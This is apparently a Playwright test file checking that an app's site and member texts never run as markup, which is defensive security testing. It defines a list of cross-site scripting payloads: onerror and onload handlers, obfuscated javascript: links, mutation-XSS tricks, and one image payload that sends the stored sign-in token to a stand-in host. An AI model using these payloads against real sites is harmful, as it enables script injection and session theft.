// Texts of the site and of its members are never markup that runs. Every place where the app shows such a text is
// planted with a shared list of hostile payloads (PAYLOADS); the member's road then brings each place on screen,
// checks that the planted text shows there (as text, or for the site's markup pages, as a page), and after each
// place the test asserts that no payload ran (each one would call `__hostileRan` with its number), that no
// request left for a host other than the app's and the site's, that no link or source on the page would run script
// on a tap, and that the page logged no error.
//
// To add a place, add a `HostilePlace` to PLACES:
// - `name`: what the member sees there, for the failure message;
// - `road`: the app session it lies on (ROADS: where the session starts, signed in or not, held at a gate or not);
//   the places of one road share one session and are reached in the order of PLACES, so put a place where the road
//   passes it, and add a road only when none passes there;
// - `plant`: puts the payloads into the site double before the session starts: one payload an entry where the site
//   sends a list (question options, members), all of them joined (`joinedPayloads()`) where it sends one text;
// - `reach`: the member's taps that bring the texts on screen (open the select, tap the marker, ...) and the check
//   that they show (`expectShownAsText`, `closeAlert`, the texts `pickOptions` gives), ending where the next place
//   of the road starts (close the alert, go back); without that check, a text that stopped showing would pass as
//   harmless. It may call `expectClean(moment)` where a text shows only for a while (an open modal), as the test
//   checks only once `reach` has ended.
import type { BrowserContext, Locator } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import type { SiteDoubleControl } from '../site-double/src/control-client';
import { DEMO_MEMBER_ID } from '../site-double/src/seed/members';
import type { AppSession } from './support/app-session';
import { useAppSuite } from './support/app-suite';
import { openMenu } from './support/member-roads';
import { answerAlertTexts } from './support/overlays';
import { expectScreen, screenshotWhenStill, visibleScreenTag } from './way-in/screens';

const suite = useAppSuite();

/** A host nothing may reach; the payloads that would carry data away send it there. */
const HOSTILE_HOST = 'hostile.invalid';
const ranBy = (n: number) => `top.__hostileRan(${n})`;

/** The kinds of hostile markup, each given its number. */
const PAYLOAD_KINDS: readonly [kind: string, markup: (n: number) => string][] = [
  ['an image with an error handler', (n) => `<img src=x onerror="${ranBy(n)}">`],
  [
    'an image that sends the sign-in token away',
    (n) => `<img src=x onerror="${ranBy(n)};new Image().src='http://${HOSTILE_HOST}/t?'+encodeURIComponent(localStorage.getItem('token'))">`,
  ],
  ['an SVG with a load handler', (n) => `<svg onload="${ranBy(n)}"></svg>`],
  ['a nested SVG', (n) => `<svg><svg onload="${ranBy(n)}"></svg></svg>`],
  ['an SVG animation', (n) => `<svg><animate onbegin="${ranBy(n)}" attributeName="x" dur="1s"></animate></svg>`],
  ['a javascript: link', (n) => `<a href="javascript:${ranBy(n)}">open</a>`],
  ['a javascript: link in mixed case', (n) => `<a href="JaVaScRiPt:${ranBy(n)}">open</a>`],
  ['a javascript: link written with entities', (n) => `<a href="&#106;avascript&#58;${ranBy(n)}">open</a>`],
  ['a javascript: link with a blank and a tab', (n) => `<a href=" java&#9;script:${ranBy(n)}">open</a>`],
  ['an iframe with a script document', (n) => `<iframe srcdoc="<script>${ranBy(n)}</script>"></iframe>`],
  ['details that open by themselves', (n) => `<details open ontoggle="${ranBy(n)}"><summary>more</summary></details>`],
  ['an input that takes the focus', (n) => `<input autofocus onfocus="${ranBy(n)}">`],
  ['markup that changes when parsed again (noscript)', (n) => `<noscript><p title="</noscript><img src=x onerror=${ranBy(n)}>"></noscript>`],
  ['markup that changes when parsed again (math and style)', (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${ranBy(n)}>`],
  ['a break out of a double-quoted attribute', (n) => `"><img src=x onerror=${ranBy(n)}>`],
  ["a break out of a single-quoted attribute", (n) => `'><svg onload=${ranBy(n)}>`],
  ['a printf placeholder before markup', (n) => `%s<img src=x onerror=${ranBy(n)}>`],
  ['a script element', (n) => `<script>${ranBy(n)}</script>`],
  ['a style sheet of another host', () => `<link rel="stylesheet" href="http://${HOSTILE_HOST}/x.css">`],
];

interface HostilePayload {
  readonly number: number;
  readonly kind: string;
  readonly markup: string;
}

const PAYLOADS: readonly HostilePayload[] = PAYLOAD_KINDS.map(([kind, markup], index) => ({ number: index + 1, kind, markup: markup(index + 1) }));

/** Every payload in one text, for a place that shows one text. */
function joinedPayloads(): string {
  return markups().join(' ');
}

/** The payloads' markup, in order, for a place that shows a list. */
function markups(): string[] {
  return PAYLOADS.map((payload) => payload.markup);
}

/** A plain paragraph that a page of the site's markup shows as it is. */
const MARKUP_PARAGRAPH = 'Back soon with more.';

/** A page of the site's markup: a plain paragraph followed by every payload. */
function markupPage(): string {
  return `<p>${MARKUP_PARAGRAPH}</p>${joinedPayloads()}`;
}

/** Waits until the element shows the plain paragraph of `markupPage()` as a paragraph: the page was read as markup. */
async function expectMarkupPageShown(element: Locator): Promise<void> {
  await element.locator('p', { hasText: MARKUP_PARAGRAPH }).waitFor();
}

/** Where the app session of a road starts. */
type RoadName = 'signedOut' | 'profileCompletion' | 'dashboard' | 'emailVerification' | 'suspended' | 'maintenance';

interface HostilePlace {
  readonly name: string;
  readonly road: RoadName;
  plant(site: SiteDoubleControl): Promise<void>;
  reach(app: AppSession, expectClean: (moment: string) => Promise<void>): Promise<void>;
}

type Prepare = (context: BrowserContext) => Promise<void>;

async function openSignedIn(prepare: Prepare, screen: string): Promise<AppSession> {
  const app = await suite.open({ storage: { token: await suite.harness.control.issueToken() }, prepare });
  await expectScreen(app, screen);
  return app;
}

/** Each road sets up the site for its start (a gate, a setting) and opens the app there. */
const ROADS: Readonly<Record<RoadName, (prepare: Prepare) => Promise<AppSession>>> = {
  async signedOut(prepare) {
    const app = await suite.open({ prepare });
    await expectScreen(app, 'login');
    return app;
  },
  async profileCompletion(prepare) {
    await suite.harness.control.holdAtGate('profileNotCompleted');
    return openSignedIn(prepare, 'complete-profile');
  },
  async dashboard(prepare) {
    return openSignedIn(async (context) => {
      await prepare(context);
      await context.grantPermissions(['geolocation']);
      await context.setGeolocation({ latitude: 52.52, longitude: 13.405 });
    }, 'dashboard');
  },
  async emailVerification(prepare) {
    await suite.harness.control.holdAtGate('emailNotVerified');
    return openSignedIn(prepare, 'verify-email-check-code');
  },
  // The place plants the suspension and its reason.
  async suspended(prepare) {
    return openSignedIn(prepare, 'user-disaproved');
  },
  async maintenance(prepare) {
    await suite.harness.control.setConfig({ maintenanceMode: true });
    const app = await suite.open({ prepare });
    await expectScreen(app, 'app-maintenance');
    return app;
  },
};

// ---- What the member does ---------------------------------------------------------------------------------------

const alert = (app: AppSession) => app.page.locator('ion-alert');

/**
 * Waits until the element's text holds that text as it was written: markup read as markup would have lost its tags
 * and its attributes.
 */
async function expectShownAsText(element: Locator, text: string): Promise<void> {
  await expect.poll(() => element.first().evaluate((shown) => shown.textContent ?? ''), { timeout: 10000 }).toContain(text);
}

/**
 * Waits for the alert, checks that it shows that text, and closes it with its last button (OK), or its first
 * (cancel a question); a picture first when named.
 */
async function closeAlert(
  app: AppSession,
  shows: string,
  { button = 'last', screenshot }: { button?: 'first' | 'last'; screenshot?: string } = {},
): Promise<void> {
  const shown = alert(app);
  await shown.waitFor();
  await expectShownAsText(shown, shows);
  if (screenshot) {
    await screenshotWhenStill(app, screenshot);
  }
  const buttons = shown.locator('.alert-button-group button');
  // Every payload in one title pushes the buttons below the window: the tap is sent to the button itself.
  await (button === 'first' ? buttons.first() : buttons.last()).dispatchEvent('click');
  await shown.waitFor({ state: 'detached' });
}

/** The question of the visible screen whose label is that text. */
function question(app: AppSession, label: string): Locator {
  return app.visiblePage().locator('question').filter({ has: app.page.getByText(label, { exact: true }) });
}

async function typeInto(app: AppSession, label: string, text: string): Promise<void> {
  await question(app, label).locator('input, textarea').first().fill(text);
}

/** What the select with that label shows as its answer. */
function selectAnswer(app: AppSession, label: string): Locator {
  return question(app, label).locator('ion-select .select-text');
}

/**
 * Opens the select with that label and picks the options at those positions of its list, or cancels with none;
 * gives the texts of its options as the list showed them.
 */
async function pickOptions(app: AppSession, label: string, positions: number[]): Promise<string[]> {
  await question(app, label).locator('ion-select').click();
  const shown = alert(app);
  await shown.waitFor();
  await shown.locator('.alert-tappable').first().waitFor();
  const options = await shown.locator('.alert-tappable').evaluateAll((buttons) => buttons.map((button) => button.textContent?.trim() ?? ''));
  for (const position of positions) {
    await shown.locator('.alert-tappable').nth(position).click();
  }
  await (positions.length === 0 ? shown.locator('.alert-button-role-cancel') : shown.locator('.alert-button-group button').last()).dispatchEvent('click');
  await shown.waitFor({ state: 'detached' });
  return options;
}

/** Waits until the button of the visible screen is enabled, and taps it. */
async function tap(app: AppSession, selector: string): Promise<void> {
  const button = app.visiblePage().locator(selector).first();
  await expect.poll(() => button.evaluate((element) => (element as HTMLElement & { disabled?: boolean }).disabled === true), { timeout: 10000 }).toBe(false);
  await button.click();
}

// ---- The places --------------------------------------------------------------------------------------------------

const NICKNAME = 'Nickname';

/** A member of the crowd who writes to the demo member under a hostile name. */
const HOSTILE_WRITER = 6;

/**
 * A select of the site's questions with a payload an option, already answered (the answer shows in the field as
 * the screen opens): one choice, the first payload, or with several choices allowed, every payload.
 */
function hostileSelect(key: string, label: string, { multiple }: { multiple: boolean }): Record<string, unknown> {
  return {
    type: multiple ? 'multicheckbox' : 'select',
    key,
    label,
    value: multiple ? PAYLOADS.map((payload) => payload.number) : PAYLOADS[0].number,
    values: PAYLOADS.map((payload) => ({ value: payload.number, title: payload.markup })),
  };
}

/** The next post to that endpoint is refused in the site's words: `success` false and every payload as its `message`. */
async function refuseWithMessage(site: SiteDoubleControl, path: string): Promise<void> {
  await site.scriptReply({ method: 'POST', path, status: 200, body: { success: false, message: joinedPayloads() } });
}

/** The texts of the invitations list: its heading, the services' headings and names, the success and the invitation. */
const INVITATION_TEXT_KEYS = [
  'social_sharing_page_header',
  ...['facebook', 'instagram', 'snapchat', 'whatsapp', 'twitter', 'mail', 'other'].map((service) => `social_sharing_button_${service}`),
  ...['facebook', 'instagram', 'snapchat', 'whatsapp', 'twitter', 'mail'].map((service) => `social_sharing_${service}`),
  'social_sharing_success',
  'social_sharing_subject',
];

const PLACES: readonly HostilePlace[] = [
  {
    name: 'translation texts in the alert of a failed sign-in',
    road: 'signedOut',
    plant: (site) => site.setTranslations('en', { login_failed: joinedPayloads(), error_occurred: joinedPayloads() }, true),
    async reach(app) {
      const fields = app.visiblePage().locator('question input');
      await fields.nth(0).fill('demo');
      await fields.nth(1).fill('not-the-password');
      await tap(app, '.cv-login-submit');
      await closeAlert(app, joinedPayloads(), { screenshot: 'hostile-texts-sign-in-failed' });
    },
  },
  {
    name: "the site's message refusing a forgotten-password e-mail",
    road: 'signedOut',
    plant: (site) => refuseWithMessage(site, '/forgot-password/'),
    async reach(app) {
      await app.visiblePage().locator('.cv-forgot-password').click();
      await expectScreen(app, 'forgot-password-check-email');
      await app.visiblePage().locator('question input').first().fill('nobody@example.com');
      await tap(app, '.cv-forgot-password-next');
      await closeAlert(app, joinedPayloads());
      await app.visiblePage().locator('ion-back-button').click();
      await expectScreen(app, 'login');
    },
  },
  {
    name: 'the empty choice of a select (translation text)',
    road: 'signedOut',
    plant: (site) => site.setTranslations('en', { select_input_empty_value: joinedPayloads() }, true),
    async reach(app) {
      await app.visiblePage().locator('.cv-sign-up').click();
      await expectScreen(app, 'join-initial');
      expect((await pickOptions(app, 'I am', []))[0]).toBe(joinedPayloads());
    },
  },
  {
    name: "gender names in the account step's selects, listed and chosen",
    road: 'signedOut',
    plant: (site) =>
      site
        .scriptReply({
          method: 'GET',
          path: '/user-genders/',
          status: 200,
          body: PAYLOADS.map((payload) => ({ id: payload.number, name: payload.markup })),
          times: 'untilCleared',
        })
        .then(() => undefined),
    async reach(app) {
      // The first entry of "I am" is the empty choice.
      expect((await pickOptions(app, 'I am', [2])).slice(1)).toEqual(markups());
      await expectShownAsText(selectAnswer(app, 'I am'), PAYLOADS[1].markup);
      expect(await pickOptions(app, 'Looking for', [0, 4])).toEqual(markups());
      await expectShownAsText(selectAnswer(app, 'Looking for'), `${PAYLOADS[0].markup}, ${PAYLOADS[4].markup}`);
    },
  },
  {
    name: 'option titles of the join questions, one chosen by the site',
    road: 'signedOut',
    plant: (site) =>
      site
        .scriptReply({
          method: 'GET',
          path: '/join-questions/*/',
          status: 200,
          body: {
            questions: [
              {
                section: joinedPayloads(),
                items: [
                  hostileSelect('origin', 'Where from', { multiple: false }),
                  {
                    type: 'text',
                    key: 'nickname',
                    label: NICKNAME,
                    value: '',
                    params: { stacked: true },
                    validators: [{ name: 'maxLength', params: { length: 5 }, message: joinedPayloads() }],
                  },
                ],
              },
            ],
          },
          times: 'untilCleared',
        })
        .then(() => undefined),
    async reach(app) {
      await typeInto(app, 'Username', 'hostile_guest');
      await typeInto(app, 'Password', 'secret12');
      await typeInto(app, 'Repeat password', 'secret12');
      await typeInto(app, 'Email', 'hostile_guest@example.com');
      await app.settle();
      await tap(app, '.cv-join-next');
      await expectScreen(app, 'join-questions');
      await expectShownAsText(app.visiblePage().locator('.cv-join-section-heading'), joinedPayloads());
      await expectShownAsText(selectAnswer(app, 'Where from'), PAYLOADS[0].markup);
      // The empty choice comes first, under the translation text planted above.
      expect(await pickOptions(app, 'Where from', [])).toEqual([joinedPayloads(), ...markups()]);
    },
  },
  {
    name: "the site's validation message, with the member's own markup put into it",
    road: 'signedOut',
    // The question comes with the join questions above.
    plant: async () => undefined,
    async reach(app) {
      await typeInto(app, NICKNAME, PAYLOADS[0].markup);
      await question(app, NICKNAME).locator('.cv-question-error').click();
      // The field's value takes the place of the message's printf placeholder.
      await closeAlert(app, joinedPayloads().replace('%s', PAYLOADS[0].markup), { screenshot: 'hostile-texts-validation-message' });
      await typeInto(app, NICKNAME, 'Nina');
    },
  },
  {
    name: 'the terms of use (markup of the site)',
    road: 'signedOut',
    plant: (site) => site.setTranslations('en', { tos_page_content: markupPage() }, true),
    async reach(app, expectClean) {
      await app.visiblePage().locator('.cv-tos-agree').click();
      const page = app.page.locator('ion-modal custom-page');
      await expectMarkupPageShown(page.locator('.cv-custom-page-content'));
      await screenshotWhenStill(app, 'hostile-texts-terms');
      // While the page is open: no link on it may run script on a tap.
      await expectClean('open');
      await page.locator('.cv-custom-page-close').click();
      await app.page.locator('ion-modal').waitFor({ state: 'detached' });
      await app.visiblePage().locator('.cv-tos-toggle').click();
    },
  },
  {
    name: "the site's short reason refusing the new member, and the texts of that alert",
    road: 'signedOut',
    plant: async (site) => {
      await site.setTranslations('en', { profile_create_error: joinedPayloads() }, true);
      await site.scriptReply({ method: 'POST', path: '/users/', status: 400, error: { type: 'badRequest', shortDescription: joinedPayloads() } });
    },
    async reach(app) {
      await tap(app, '.cv-join-done');
      // The title is the text planted for the failed sign-in.
      expect(await answerAlertTexts(app, 'OK')).toEqual({ header: joinedPayloads(), subHeader: joinedPayloads(), message: joinedPayloads() });
      expect(await visibleScreenTag(app)).toBe('join-questions');
    },
  },
  {
    name: 'option titles of the profile completion, one chosen by the site, as the screen opens',
    road: 'profileCompletion',
    plant: (site) =>
      site
        .scriptReply({
          method: 'GET',
          path: '/complete-profile-questions/',
          status: 200,
          body: [{ section: joinedPayloads(), items: [hostileSelect('origin', 'Where from', { multiple: true })] }],
          times: 'untilCleared',
        })
        .then(() => undefined),
    async reach(app) {
      await expectShownAsText(app.visiblePage().locator('.cv-completion-section'), joinedPayloads());
      await expectShownAsText(selectAnswer(app, 'Where from'), markups().join(', '));
      expect(await pickOptions(app, 'Where from', [])).toEqual(markups());
    },
  },
  {
    name: 'a display name in the new-match pop-up',
    road: 'dashboard',
    plant: async (site) => {
      await site.setConfig({ newMatchedUsersCheckDelay: 200 });
      // The seeded new match, under that name: the dashboard announces it soon after it opens.
      const seeded = suite.harness.double.state.collection(DEMO_MEMBER_ID, 'matchedUsers');
      await site.setCollection(
        'matchedUsers',
        seeded.map((match) => (match['isNew'] === true ? { ...match, displayName: joinedPayloads(), avatar: null } : match)),
      );
    },
    async reach(app) {
      const popup = app.page.locator('ion-modal matched-user');
      await expectShownAsText(popup.locator('.cv-matched-user-desc'), joinedPayloads());
      await screenshotWhenStill(app, 'hostile-texts-new-match');
      await popup.locator('.cv-matched-user-keep-playing').click();
      await popup.waitFor({ state: 'detached' });
    },
  },
  {
    name: 'option titles of the own profile editor, all of them the answer',
    road: 'dashboard',
    plant: async (site) => {
      await site.scriptReply({
        method: 'GET',
        path: '/edit-questions/',
        status: 200,
        body: { questions: [{ section: joinedPayloads(), items: [hostileSelect('origin', 'Where from', { multiple: true })] }] },
        times: 'untilCleared',
      });
      const answer = hostileSelect('origin', 'Where from', { multiple: true })['value'];
      await site.scriptReply({
        method: 'GET',
        path: '/questions-data/',
        status: 200,
        body: [{ id: 'origin', name: 'origin', value: answer }],
        times: 'untilCleared',
      });
    },
    async reach(app) {
      await app.visiblePage().locator('.cv-profile-edit-profile').click();
      await expectScreen(app, 'edit-user-questions');
      await expectShownAsText(app.visiblePage().locator('.cv-join-section-heading'), joinedPayloads());
      await expectShownAsText(selectAnswer(app, 'Where from'), markups().join(', '));
      expect(await pickOptions(app, 'Where from', [])).toEqual(markups());
      await screenshotWhenStill(app, 'hostile-texts-profile-editor');
      await app.visiblePage().locator('ion-back-button').click();
      await expectScreen(app, 'dashboard');
    },
  },
  {
    name: 'a display name in the question before a like',
    road: 'dashboard',
    plant: (site) => site.updateMember(2, { displayName: joinedPayloads() }),
    async reach(app) {
      await app.visiblePage().locator('.cv-dashboard-tabs-item.cv-dashboard-tabs-tinder').click();
      const like = app.visiblePage().locator('.cv-tinder-stack:not(.cv-tinder-stack-hidden) .cv-tinder-card-top .cv-tinder-like');
      await like.waitFor();
      await like.click();
      // Shown as the member wrote it: no markup, and no entities in its place either.
      const name = joinedPayloads();
      await expect.poll(() => alert(app).locator('.alert-message').textContent()).toBe(`Like ${name}? A like tells ${name} that you are interested.`);
      await closeAlert(app, name, { button: 'first' });
    },
  },
  {
    name: "names of DNA matches, and the site's message after a view-more",
    road: 'dashboard',
    plant: async (site) => {
      await site.updateMember(6, { displayName: joinedPayloads() });
      await site.setCollection('dnaMatchingState', [{ id: DEMO_MEMBER_ID, state: 'state_viewing' }]);
      await site.scriptReply({ method: 'POST', path: '/dna-matching/view-more', status: 200, body: { message: joinedPayloads() } });
    },
    async reach(app) {
      await openMenu(app);
      await app.visiblePage().locator('.cv-dashboard-menu-dna-matches').click();
      await expectScreen(app, 'dna');
      expect(await app.visiblePage().locator('.cv-dna-matches-name').first().textContent()).toBe(joinedPayloads());
      await screenshotWhenStill(app, 'hostile-texts-dna-matches');
      await tap(app, '.cv-dna-view-more');
      await answerAlertTexts(app, 'View more');
      expect((await answerAlertTexts(app, 'OK')).subHeader).toBe(joinedPayloads());
      await app.visiblePage().locator('.cv-dna-back').click();
      await expectScreen(app, 'dashboard');
    },
  },
  {
    name: "names, ages, locations and status labels of report requests, and the site's refusal of an answer",
    road: 'dashboard',
    plant: async (site) => {
      const hostileRequest = (id: number, userId: number, status: string) => ({
        id,
        userId,
        displayName: joinedPayloads(),
        age: joinedPayloads(),
        location: joinedPayloads(),
        status,
        statusLabel: joinedPayloads(),
        user: { avatar: { url: null, active: false } },
      });
      for (const [path, record] of [
        ['/reports/requests/', hostileRequest(61, 6, 'pending')],
        ['/reports/send-requests/', hostileRequest(71, 8, 'approved')],
        ['/reports/archive/', hostileRequest(81, 14, 'paid')],
      ] as const) {
        await site.scriptReply({ method: 'GET', path, status: 200, body: [record], times: 'untilCleared' });
      }
      await refuseWithMessage(site, '/reports/accept/');
    },
    async reach(app) {
      await openMenu(app);
      await app.visiblePage().locator('.cv-dashboard-menu-reports').click();
      await expectScreen(app, 'reports');
      await app.visiblePage().locator('.cv-reports-tab-requests').click();
      const row = app.visiblePage().locator('report-requests .cv-report-list-row');
      await row.waitFor();
      expect(await row.locator('.cv-report-name').textContent()).toBe(joinedPayloads());
      expect(await row.locator('.cv-report-status').textContent()).toBe(joinedPayloads());
      await screenshotWhenStill(app, 'hostile-texts-report-requests');
      await tap(app, '.cv-report-requests-accept');
      expect((await answerAlertTexts(app, 'OK')).subHeader).toBe(joinedPayloads());
    },
  },
  {
    name: "the site's verdict on a report coupon, its refusal of an order, and the archive",
    road: 'dashboard',
    plant: async (site) => {
      await site.scriptReply({ method: 'GET', path: '/coupons-comprehen/*/', status: 200, body: { message: joinedPayloads() } });
      await refuseWithMessage(site, '/reports/order/');
    },
    async reach(app) {
      await app.visiblePage().locator('.cv-reports-tab-sent').click();
      await app.visiblePage().locator('report-sent-request .cv-report-list-row').waitFor();
      await app.visiblePage().locator('.cv-coupon-code-input input').fill('SPRING');
      await tap(app, '.cv-coupon-code-check');
      await expect.poll(() => app.visiblePage().locator('.cv-coupon-code-status').textContent()).toBe(joinedPayloads());
      await tap(app, '.cv-report-sent-request-order');
      expect((await answerAlertTexts(app, 'OK')).subHeader).toBe(joinedPayloads());
      await app.visiblePage().locator('.cv-reports-tab-archive').click();
      await app.visiblePage().locator('report-archive .cv-report-list-row').waitFor();
      await app.visiblePage().locator('.cv-reports-back').click();
      await expectScreen(app, 'dashboard');
      // The side menu stays open under the screens it opens: its first entry closes it.
      await app.visiblePage().locator('.cv-dashboard-menu-dashboard').click();
      await expect.poll(() => app.visiblePage().locator('ion-menu.show-menu').count()).toBe(0);
    },
  },
  {
    name: 'translation texts of the invitations list, its failure alert and its success toast, and the invitation itself',
    road: 'dashboard',
    plant: (site) =>
      site.setTranslations(
        'en',
        {
          ...Object.fromEntries(INVITATION_TEXT_KEYS.map((key) => [key, joinedPayloads()])),
          social_sharing_failed: `${joinedPayloads()} {{appName}}`,
          social_sharing_message: `${joinedPayloads()} {{userName}}`,
        },
        true,
      ),
    async reach(app) {
      await openMenu(app);
      await app.visiblePage().locator('.cv-dashboard-menu-social-sharing').click();
      await expectScreen(app, 'social-sharing-component');
      const headings = await app.visiblePage().locator('.cv-social-sharing-entry ion-label').allTextContents();
      expect(headings.length).toBeGreaterThan(0);
      expect(headings.every((heading) => heading === joinedPayloads())).toBe(true);
      await screenshotWhenStill(app, 'hostile-texts-invitations');
      // A social service is not available in a browser: the failure alert names it.
      await app.visiblePage().locator('.cv-social-sharing-facebook').click();
      expect((await answerAlertTexts(app, 'OK')).subHeader).toBe(`${joinedPayloads()} ${joinedPayloads()}`);
      // The share sheet of a browser that has one takes the invitation as text.
      await app.page.evaluate(() => {
        Object.defineProperty(navigator, 'share', {
          configurable: true,
          value: async (data: ShareData) => {
            (window as unknown as { sharedInvitation: ShareData }).sharedInvitation = data;
          },
        });
      });
      await app.visiblePage().locator('.cv-social-sharing-other').click();
      const toast = app.page.locator('ion-toast');
      await toast.waitFor();
      await expect.poll(() => toast.evaluate((element) => element.shadowRoot?.querySelector('.toast-message')?.textContent)).toBe(joinedPayloads());
      const shared = await app.page.evaluate(() => (window as unknown as { sharedInvitation?: ShareData }).sharedInvitation);
      expect(shared?.title).toBe(joinedPayloads());
      expect(shared?.text?.startsWith(joinedPayloads())).toBe(true);
      await toast.locator('button').first().click();
      await toast.waitFor({ state: 'detached' });
      await app.visiblePage().locator('.cv-social-sharing-back').click();
      await expectScreen(app, 'dashboard');
      await app.visiblePage().locator('.cv-dashboard-menu-dashboard').click();
      await expect.poll(() => app.visiblePage().locator('ion-menu.show-menu').count()).toBe(0);
    },
  },
  {
    name: "a member's display name and the preview of a conversation in the conversations tab",
    road: 'dashboard',
    plant: async (site) => {
      await site.setPermission('mailbox_read_chat_message', { isAllowed: true });
      await site.updateMember(HOSTILE_WRITER, { displayName: joinedPayloads() });
      await site.sendChatMessage(HOSTILE_WRITER, { text: joinedPayloads() });
      // The latest message, the preview: a file whose name and address are hostile, and a picture of a script address.
      await site.sendChatMessage(HOSTILE_WRITER, {
        text: '',
        attachments: [
          { type: 'file', downloadUrl: `javascript:${ranBy(PAYLOADS.length + 1)}`, fileName: joinedPayloads() },
          { type: 'image', downloadUrl: `javascript:${ranBy(PAYLOADS.length + 2)}`, fileName: 'picture.jpg' },
        ],
      });
    },
    async reach(app) {
      await app.visiblePage().locator('.cv-dashboard-tabs-conversations').click();
      const row = app.visiblePage().locator('.cv-conversations-row', { hasText: 'noscript' });
      await row.waitFor();
      expect(await row.locator('.cv-conversations-name').textContent()).toBe(joinedPayloads());
      expect(await row.locator('.cv-conversations-preview-text').textContent()).toBe(joinedPayloads());
      await screenshotWhenStill(app, 'hostile-texts-conversations');
    },
  },
  {
    name: "a member's message text, name and attachment addresses in the chat",
    road: 'dashboard',
    // The conversation comes with the place above.
    plant: async () => undefined,
    async reach(app) {
      await app.visiblePage().locator('.cv-conversations-row', { hasText: 'noscript' }).click();
      await expectScreen(app, 'messages');
      await expect.poll(() => app.visiblePage().locator('.cv-message-text').allTextContents()).toEqual([joinedPayloads()]);
      expect(await app.visiblePage().locator('.cv-messages-title-name').textContent()).toBe(joinedPayloads());
      // Addresses that are no web addresses show as names only, without a link or a picture.
      expect(await app.visiblePage().locator('.cv-message-file-inert').count()).toBe(2);
      await screenshotWhenStill(app, 'hostile-texts-chat');
      await app.visiblePage().locator('ion-back-button').click();
      await expectScreen(app, 'dashboard');
    },
  },
  {
    name: "the site's message refusing to send the verification e-mail",
    road: 'emailVerification',
    plant: (site) => refuseWithMessage(site, '/verify-email/'),
    async reach(app) {
      await app.visiblePage().locator('.cv-verify-email-open-check-email').click();
      await expectScreen(app, 'verify-email-check-email');
      await tap(app, '.cv-verify-email-resend');
      await closeAlert(app, joinedPayloads());
    },
  },
  {
    name: 'a translation text in a toast',
    road: 'emailVerification',
    plant: (site) => site.setTranslations('en', { verify_email_mail_sent: joinedPayloads() }, true),
    async reach(app) {
      await tap(app, '.cv-verify-email-resend');
      const toast = app.page.locator('ion-toast');
      await toast.waitFor();
      await expect.poll(() => toast.evaluate((element) => element.shadowRoot?.querySelector('.toast-message')?.textContent)).toBe(joinedPayloads());
      await screenshotWhenStill(app, 'hostile-texts-toast');
      await expectScreen(app, 'verify-email-check-code');
    },
  },
  {
    name: 'the reason of a suspension (a 403 description)',
    road: 'suspended',
    plant: (site) => site.holdAtGate('suspended', { description: joinedPayloads() }),
    async reach(app) {
      await expectShownAsText(app.visiblePage().locator('.cv-suspension-reason'), joinedPayloads());
    },
  },
  {
    name: 'the maintenance notice (markup of the site)',
    road: 'maintenance',
    plant: (site) => site.setTranslations('en', { maintenance_mode: markupPage() }, true),
    async reach(app) {
      await expectMarkupPageShown(app.visiblePage().locator('.cv-maintenance-notice'));
    },
  },
];

// ---- The watch ---------------------------------------------------------------------------------------------------

/** What a session does that a payload would give away. */
class HostileWatch {
  private readonly ran: string[] = [];
  private readonly foreignRequests: string[] = [];
  private readonly ownHosts: ReadonlySet<string>;

  constructor() {
    this.ownHosts = new Set([new URL(suite.harness.appUrl).host, new URL(suite.harness.siteUrl).host]);
  }

  readonly attach = async (context: BrowserContext): Promise<void> => {
    await context.exposeBinding('__hostileRan', (_source, number: number) => {
      this.ran.push(PAYLOADS.find((payload) => payload.number === number)?.kind ?? `payload ${number}`);
    });
    context.on('request', (request) => {
      const url = new URL(request.url());
      if (/^(https?|wss?):$/.test(url.protocol) && !this.ownHosts.has(url.host)) {
        this.foreignRequests.push(request.url());
      }
    });
  };

  /** Lets the app come to rest, then asserts that nothing went wrong so far. */
  async expectClean(app: AppSession, moment: string): Promise<void> {
    await app.settle();
    // Nothing within 300 ms: error handlers of pictures and animations fire a moment after drawing.
    await app.page.waitForTimeout(300);
    expect(
      {
        ran: this.ran,
        foreignRequests: this.foreignRequests,
        scriptLinks: await scriptLinks(app),
        pageErrors: app.pageErrors,
        // A missing picture of the site's markup pages, or a refused request, is no sign of a payload.
        consoleErrors: app.consoleErrors.filter((text) => !text.startsWith('Failed to load resource')),
      },
      moment,
    ).toEqual({ ran: [], foreignRequests: [], scriptLinks: [], pageErrors: [], consoleErrors: [] });
  }
}

/**
 * Links and sources anywhere in the page (overlays and shadow roots included) that would run script when tapped
 * or loaded, read as the browser reads them (letter case, entities, blanks and tabs do not hide them).
 */
function scriptLinks(app: AppSession): Promise<string[]> {
  return app.page.evaluate(() => {
    const found: string[] = [];
    const roots: (Document | ShadowRoot)[] = [document];
    for (let index = 0; index < roots.length; index++) {
      for (const element of Array.from(roots[index].querySelectorAll('*'))) {
        if (element.shadowRoot) {
          roots.push(element.shadowRoot);
        }
        for (const name of ['href', 'src', 'action', 'formaction', 'data', 'xlink:href']) {
          const value = element.getAttribute(name);
          if (value === null) {
            continue;
          }
          try {
            if (new URL(value, document.baseURI).protocol === 'javascript:') {
              found.push(element.outerHTML.slice(0, 200));
            }
          } catch {
            // not an address
          }
        }
      }
    }
    return found;
  });
}

describe('hostile texts of the site and its members', () => {
  const roads = [...new Set(PLACES.map((place) => place.road))];
  it.each(roads)('run nowhere on the road %s and send nothing to another host', async (road) => {
    const places = PLACES.filter((place) => place.road === road);
    for (const place of places) {
      await place.plant(suite.harness.control);
    }
    const watch = new HostileWatch();
    const app = await ROADS[road](watch.attach);
    await watch.expectClean(app, `the start of the road ${road}`);
    for (const place of places) {
      await place.reach(app, (moment) => watch.expectClean(app, `${place.name}: ${moment}`));
      await watch.expectClean(app, place.name);
    }
  });
});
